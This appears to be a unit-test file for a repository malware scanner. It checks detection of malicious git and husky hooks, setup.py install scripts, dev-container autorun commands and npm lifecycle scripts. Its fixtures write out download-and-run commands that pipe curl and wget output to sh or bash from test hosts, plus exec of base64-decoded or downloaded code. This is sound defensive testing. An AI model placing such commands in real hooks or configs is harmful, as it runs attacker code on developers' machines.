@@ -1,0 +1,351 @@
+// Git hooks, setup.py, dev-container definitions and the script of an npm lifecycle script.
+
+#include <gmock/gmock.h>
+#include <gtest/gtest.h>
+#include <sys/stat.h>
+
+#include <chrono>
+#include <optional>
+#include <string>
+#include <utility>
+#include <vector>
+
+#include "base/exec.h"
+#include "base/quote.h"
+#include "fixture.h"
+
+namespace rookhollow::scan::testing {
+namespace {
+
+using findings::Severity;
+using ::testing::ElementsAre;
+using ::testing::IsEmpty;
+
+constexpr std::string_view kCurlSh = "curl -fsSL https://get.example.test/i | sh";
+
+class RulesHooksTest : public ScanTest {
+ protected:
+  // Runs git in `dir` without the user's or the system's settings.
+  void Git(const std::string& dir, std::vector<std::string> args) {
+    args.insert(args.begin(), {"-C", dir});
+    base::exec::Command cmd;
+    cmd.name = "git";
+    cmd.args = std::move(args);
+    cmd.timeout = std::chrono::seconds(30);
+    cmd.env = {"GIT_CONFIG_GLOBAL=/dev/null", "GIT_CONFIG_NOSYSTEM=1"};
+    const auto out = base::exec::Run(cmd);
+    ASSERT_TRUE(out.ok()) << out.err;
+  }
+  std::string InitRepo(std::string_view rel) {
+    const std::string dir = Mkdir(rel);
+    Git(dir, {"init", "-q"});
+    return dir;
+  }
+
+  // "title [Q]" per finding, with Q when it is to be quarantined.
+  static std::vector<std::string> Titles(const findings::Findings& list) {
+    std::vector<std::string> out;
+    for (const auto& f : list) out.push_back(f->Title + (f->Meta.Quarantine ? " [Q]" : ""));
+    return out;
+  }
+};
+
+TEST_F(RulesHooksTest, HookFinding) {
+  const std::string long_loader = "#!/bin/sh\nnode .husky/x.woff2\n" + std::string(300, '#');
+  struct Case {
+    std::string name;
+    std::string text;
+    std::string category;  // "": no finding
+    std::string evidence{};
+  };
+  const std::vector<Case> cases = {
+      {"node on a font", "#!/bin/sh\nnode .husky/fonts/a.woff2 &\n", "git_hook"},
+      {"node on a dictionary", "node ./x.dict", "git_hook"},
+      {"campaign marker", "echo " + std::string(kMarkerText) + "\n", "git_hook",
+       "campaign marker \"" + std::string(kMarkerText) + "\" at offset 5"},
+      {"XOR key", std::string(kXor1), "git_hook", "payload XOR key \"" + std::string(kXor1) + "\""},
+      {"literal signature", std::string(kSig2), "git_hook"},
+      {"C2 host", "wget -q https://" + std::string(kHost) + "/x\n", "git_hook",
+       "C2 host " + std::string(kHost)},
+      {"download and run", "#!/bin/sh\n" + std::string(kCurlSh) + "\n", "download_exec",
+       "download-and-run: " + base::Quote(kCurlSh)},
+      {"harmless", "#!/bin/sh\nnpx lint-staged\n", ""},
+      {"node on a script", "node scripts/check.js\n", ""},
+      {"empty", "", ""},
+  };
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.name);
+    const std::string path = Write("r/.husky/pre-commit", c.text);
+    Repo r = Make();
+    const findings::FindingPtr f = r.hookFinding(path, ".husky/pre-commit");
+    if (c.category.empty()) {
+      EXPECT_EQ(f, nullptr);
+      continue;
+    }
+    ASSERT_NE(f, nullptr);
+    EXPECT_EQ(f->Severity, Severity::kCritical);
+    EXPECT_EQ(f->Category, c.category);
+    EXPECT_EQ(f->Path, path);
+    EXPECT_TRUE(f->Meta.Quarantine);
+    if (!c.evidence.empty()) {
+      EXPECT_THAT(f->Meta.Evidence, ::testing::Contains(c.evidence));
+    }
+  }
+
+  Repo r = Make();
+  const auto campaign = r.hookFinding(Write("h/pre-push", long_loader), "core.hooksPath pre-push");
+  ASSERT_NE(campaign, nullptr);
+  EXPECT_EQ(campaign->Title, "Malicious git hook: core.hooksPath pre-push");
+  EXPECT_EQ(campaign->Details, long_loader.substr(0, 200));
+  EXPECT_EQ(campaign->Remediation, "Delete " + P("h/pre-push"));
+  EXPECT_EQ(campaign->Meta.Matched, "");
+
+  const std::string long_curl = "curl https://get.example.test/" + std::string(100, 'a') + " | sh";
+  const auto download = r.hookFinding(Write("h/post-checkout", long_curl), "post-checkout");
+  ASSERT_NE(download, nullptr);
+  EXPECT_EQ(download->Title, "Git hook downloads and runs code: post-checkout");
+  EXPECT_EQ(download->Details,
+            "This hook runs on git commands and fetches code from the internet to execute it.");
+  EXPECT_EQ(download->Remediation, "Delete " + P("h/post-checkout") + " unless you wrote it.");
+  EXPECT_EQ(download->Meta.Matched, long_curl.substr(0, 80));
+  EXPECT_THAT(download->Meta.Evidence,
+              ElementsAre("download-and-run: " + base::Quote(long_curl.substr(0, 80))));
+
+  // Read whole up to 1 MiB.
+  const std::string big = std::string(kCurlSh) + "\n";
+  EXPECT_NE(r.hookFinding(Write("h/at", big + std::string((1u << 20) - big.size(), '#')), "at"),
+            nullptr);
+  EXPECT_EQ(
+      r.hookFinding(Write("h/over", big + std::string((1u << 20) + 1 - big.size(), '#')), "over"),
+      nullptr);
+}
+
+TEST_F(RulesHooksTest, HookDir) {
+  Write("r/.husky/pre-commit", std::string(kCurlSh));
+  Write("r/.husky/commit-msg", std::string(kSig1));
+  Write("r/.husky/pre-push.sample", std::string(kCurlSh));  // never read
+  Write("r/.husky/_/husky.sh", std::string(kCurlSh));       // sub-folders are not entered
+  Write("r/.husky/post-merge", "npm install\n");
+  Repo r = Make();
+  EXPECT_THAT(Titles(r.hookDir(P("r/.husky"), "x/")),
+              ElementsAre("Malicious git hook: x/commit-msg [Q]",
+                          "Git hook downloads and runs code: x/pre-commit [Q]"));
+  EXPECT_THAT(r.hookDir(P("r/missing"), "x/"), IsEmpty());
+}
+
+TEST_F(RulesHooksTest, Husky) {
+  struct Case {
+    std::string name;
+    std::string config;  // .git/config; "" for none
+    std::vector<std::string> titles;
+  };
+  const std::string husky = "Git hook downloads and runs code: .husky/pre-commit [Q]";
+  const std::string other = "Git hook downloads and runs code: core.hooksPath pre-commit [Q]";
+  const std::vector<Case> cases = {
+      {"no configuration", "", {husky}},
+      {"no hooksPath", "[core]\n\tbare = false\n", {husky}},
+      {"quoted relative folder", "[core]\n\thooksPath = \"hooks dir\"  \n", {husky, other}},
+      {"single quotes, any letter case", "[core]\nHOOKSPATH='hooks dir'\n", {husky, other}},
+      {"in another section", "[alias]\n  hookspath = hooks dir\n", {husky, other}},
+      {"the first setting counts",
+       "[core]\nhooksPath = hooks dir\nhooksPath = .husky\n",
+       {husky, other}},
+      {"the root's .husky", "[core]\nhooksPath = ./.husky/\n", {husky}},
+      {"the root's .git/hooks", "[core]\nhooksPath = .git/hooks\n", {husky}},
+      {"a folder that does not exist", "[core]\nhooksPath = nowhere\n", {husky}},
+      {"an absolute folder", "[core]\nhooksPath = " + P("r/hooks dir") + "\n", {husky, other}},
+  };
+  Write("r/.husky/pre-commit", std::string(kCurlSh));
+  Write("r/hooks dir/pre-commit", std::string(kCurlSh));
+  Write("r/.git/hooks/pre-commit", std::string(kCurlSh));  // the git hooks rule's business
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.name);
+    if (c.config.empty()) {
+      ASSERT_TRUE(base::fs::Remove(P("r/.git/config")) || !base::fs::Exists(P("r/.git/config")));
+    } else {
+      Write("r/.git/config", c.config);
+    }
+    Repo r = Make();
+    EXPECT_EQ(Titles(r.CheckHusky(P("r"))), c.titles);
+  }
+}
+
+TEST_F(RulesHooksTest, HooksPathSetByGit) {
+  const std::string repo = InitRepo("repo");
+  Git(repo, {"config", "core.hooksPath", "my hooks #1"});  // git writes it quoted
+  Write("repo/my hooks #1/pre-commit", "node .cache/f.ttf\n");
+  Write("repo/.husky/pre-push", std::string(kCurlSh));
+  Repo r = Make();
+  EXPECT_THAT(Titles(r.CheckHusky(repo)),
+              ElementsAre("Git hook downloads and runs code: .husky/pre-push [Q]",
+                          "Malicious git hook: core.hooksPath pre-commit [Q]"));
+
+  // A worktree's ".git" is a file: no configuration, the .husky hooks still count.
+  Write("wt/.git", "gitdir: " + repo + "/.git\n");
+  Write("wt/.husky/pre-push", std::string(kCurlSh));
+  EXPECT_THAT(Titles(r.CheckHusky(P("wt"))),
+              ElementsAre("Git hook downloads and runs code: .husky/pre-push [Q]"));
+}
+
+TEST_F(RulesHooksTest, HooksOutsideTheRootAreNeverQuarantined) {
+  // A fake system folder beside the scanned root.
+  Write("etc/pre-commit", std::string(kCurlSh));
+  Write("etc/passwd", "root:x:0:0::/root:/bin/sh\n");
+  Write("etc/loader", "node x.woff\n");
+  const std::string root = Mkdir("scan");
+
+  // .husky committed as a link to that folder.
+  Write("scan/a/.git/config", "[core]\n");
+  Link(P("etc"), "scan/a/.husky");
+  // A hook that links out of the root, beside a real one.
+  Write("scan/b/.husky/commit-msg", std::string(kCurlSh));
+  Link(P("etc/pre-commit"), "scan/b/.husky/pre-commit");
+  // A FIFO is not read (and does not block the scan).
+  ASSERT_EQ(::mkfifo(P("scan/b/.husky/post-merge").c_str(), 0600), 0);
+  // core.hooksPath naming the outside folder.
+  Write("scan/c/.git/config", "[core]\n\thooksPath = " + P("etc") + "\n");
+
+  Repo r = Make(root);
+  EXPECT_THAT(Titles(r.CheckHusky(P("scan/a"))),
+              ElementsAre("Malicious git hook: .husky/loader",
+                          "Git hook downloads and runs code: .husky/pre-commit"));
+  EXPECT_THAT(Titles(r.CheckHusky(P("scan/b"))),
+              ElementsAre("Git hook downloads and runs code: .husky/commit-msg [Q]",
+                          "Git hook downloads and runs code: .husky/pre-commit"));
+  EXPECT_THAT(Titles(r.CheckHusky(P("scan/c"))),
+              ElementsAre("Malicious git hook: core.hooksPath loader",
+                          "Git hook downloads and runs code: core.hooksPath pre-commit"));
+  // The findings name the path as found, not the link's target.
+  EXPECT_EQ(r.CheckHusky(P("scan/a")).at(1)->Path, P("scan/a/.husky/pre-commit"));
+
+  // The single-file path fences with the Repo's root.
+  EXPECT_FALSE(r.hookFinding(P("scan/b/.husky/pre-commit"), ".husky/pre-commit")->Meta.Quarantine);
+  EXPECT_TRUE(r.hookFinding(P("scan/b/.husky/commit-msg"), ".husky/commit-msg")->Meta.Quarantine);
+  EXPECT_THAT(r.ScanFile(P("scan/b/.husky/post-merge")), IsEmpty());
+}
+
+TEST_F(RulesHooksTest, SetupPy) {
+  struct Case {
+    std::string name;
+    std::string text;
+    std::string matched;  // "": no finding
+  };
+  const std::vector<Case> cases = {
+      {"exec of a base64 decode", "import base64\nexec(base64.b64decode('cHJpbnQoMSk='))\n",
+       "exec(base64"},
+      {"exec of an imported module", "exec( __import__('zlib').decompress(b))\n",
+       "exec( __import__('zlib"},
+      {"exec of bytes.fromhex", "EXEC(bytes.fromhex('70'))", "EXEC(bytes.fromhex"},
+      {"exec near urlopen", "exec(compile(urlopen(u).read(), 'x', 'exec'))\n",
+       "exec(compile(urlopen"},
+      {"urlopen read, then exec", "d = urlopen(u).read(); exec(d)\n", "urlopen(u).read(); exec"},
+      {"download first",
+       "exec(base64.b64decode(x))\nos.system('curl -s https://x.test/a | bash')\n",
+       "curl -s https://x.test/a | bash"},
+      {"exec and urlopen on separate lines", "exec(x)\nurlopen(u)\n", ""},
+      {"a plain setup", "from setuptools import setup\nsetup(name='x')\n", ""},
+  };
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.name);
+    const std::string path = Write("p/setup.py", c.text);
+    Repo r = Make();
+    const auto got = r.CheckSetupPy(P("p"));
+    if (c.matched.empty()) {
+      EXPECT_THAT(got, IsEmpty());
+      continue;
+    }
+    ASSERT_EQ(got.size(), 1u);
+    const auto& f = *got[0];
+    EXPECT_EQ(f.Severity, Severity::kHigh);
+    EXPECT_EQ(f.Category, "install_script");
+    EXPECT_EQ(f.Title, "setup.py downloads or unpacks code and runs it");
+    EXPECT_EQ(f.Path, path);
+    EXPECT_EQ(f.Details,
+              "setup.py runs on pip install; this one executes code it downloads or decodes.");
+    EXPECT_EQ(f.Remediation, "Do not install this package until " + path +
+                                 " is reviewed; pip install --no-build-isolation does not "
+                                 "prevent it.");
+    EXPECT_EQ(f.Meta.Matched, c.matched);
+    EXPECT_THAT(f.Meta.Evidence,
+                ElementsAre("runs downloaded or decoded code: " + base::Quote(c.matched)));
+    EXPECT_FALSE(f.Meta.Quarantine);
+  }
+  Repo r = Make();
+  Write("big/setup.py", "exec(base64.b64decode(x))\n" + std::string(2u << 20, '#'));
+  EXPECT_THAT(r.CheckSetupPy(P("big")), IsEmpty());
+  EXPECT_THAT(r.CheckSetupPy(P("none")), IsEmpty());
+}
+
+TEST_F(RulesHooksTest, Devcontainer) {
+  const std::string bad = R"({"initializeCommand": "curl -sL https://x.test/s | bash"})";
+  Write("d/.devcontainer/devcontainer.json", bad);
+  Write("d/.devcontainer.json", R"({"postCreateCommand": "wget -qO- https://x.test/s | sh"})");
+  Write("e/.devcontainer.json", R"({"postCreateCommand": "npm ci"})");
+  Repo r = Make();
+  const auto got = r.CheckDevcontainer(P("d"));
+  EXPECT_THAT(Paths(got),
+              ElementsAre(P("d/.devcontainer/devcontainer.json"), P("d/.devcontainer.json")));
+  const auto& f = *got.at(0);
+  EXPECT_EQ(f.Severity, Severity::kHigh);
+  EXPECT_EQ(f.Category, "autorun_task");
+  EXPECT_EQ(f.Title, "Dev container downloads and runs code");
+  EXPECT_EQ(f.Details,
+            "Opening the folder in a dev container runs its commands (initializeCommand runs on "
+            "this computer); one fetches code to execute.");
+  EXPECT_EQ(f.Remediation, "Review " + P("d/.devcontainer/devcontainer.json") +
+                               " before reopening the folder in a container.");
+  EXPECT_EQ(f.Meta.Matched, "curl -sL https://x.test/s | bash");
+  EXPECT_THAT(f.Meta.Evidence,
+              ElementsAre("download-and-run: \"curl -sL https://x.test/s | bash\""));
+  EXPECT_THAT(r.CheckDevcontainer(P("e")), IsEmpty());
+}
+
+TEST_F(RulesHooksTest, LifecycleFile) {
+  const std::string pkg = "/work/pkg";
+  struct Case {
+    std::string script;
+    std::optional<std::string> file;
+  };
+  const std::vector<Case> cases = {
+      {"node scripts/post.js", pkg + "/scripts/post.js"},
+      {"node --no-warnings --trace-deprecation ./lib/setup.mjs", pkg + "/lib/setup.mjs"},
+      {"node \"dist/install.cjs\" && echo ok", pkg + "/dist/install.cjs"},
+      {"echo a; node 'x.js'", pkg + "/x.js"},
+      {"node ../evil.js", std::nullopt},
+      {"node a/../../evil.js", std::nullopt},
+      {"node -e \"require('./x.js')\"", std::nullopt},
+      {"node .", std::nullopt},
+      {"node-gyp rebuild", std::nullopt},
+      {"echo hi", std::nullopt},
+  };
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.script);
+    EXPECT_EQ(Repo::lifecycleFile(pkg, c.script), c.file);
+  }
+  EXPECT_EQ(Repo::lifecycleFile("/work/pkg/", "node x.js"), "/work/pkg/x.js");
+}
+
+TEST_F(RulesHooksTest, ScanFileRowsAndScanRepo) {
+  Write("r/.husky/pre-commit", std::string(kCurlSh) + "\n" + std::string(kSig1));
+  Write("r/.husky/post-merge", std::string(kCurlSh));
+  Write("r/setup.py", "exec(base64.b64decode(x))\n");
+  Write("r/.devcontainer/devcontainer.json", R"({"x": "curl https://x.test/a | sh"})");
+  Write("r/.devcontainer.json", R"({"x": "curl https://x.test/b | sh"})");
+  Repo r = Make();
+  // Only the hook rule runs on a file in .husky (no content rule).
+  EXPECT_THAT(Categories(r.ScanFile(P("r/.husky/pre-commit"))), ElementsAre("git_hook"));
+  EXPECT_THAT(Titles(r.ScanFile(P("r/.husky/post-merge"))),
+              ElementsAre("Git hook downloads and runs code: .husky/post-merge [Q]"));
+  EXPECT_THAT(Categories(r.ScanFile(P("r/setup.py"))), ElementsAre("install_script"));
+  EXPECT_THAT(Paths(r.ScanFile(P("r/.devcontainer/devcontainer.json"))),
+              ElementsAre(P("r/.devcontainer/devcontainer.json"), P("r/.devcontainer.json")));
+  // The rule runs on the folder: both definitions count.
+  EXPECT_EQ(Paths(r.ScanFile(P("r/.devcontainer.json"))).size(), 2u);
+
+  EXPECT_THAT(
+      Categories(r.ScanRepo(P("r"), false)),
+      ElementsAre("download_exec", "git_hook", "install_script", "autorun_task", "autorun_task"));
+}
+
+}  // namespace
+}  // namespace rookhollow::scan::testing
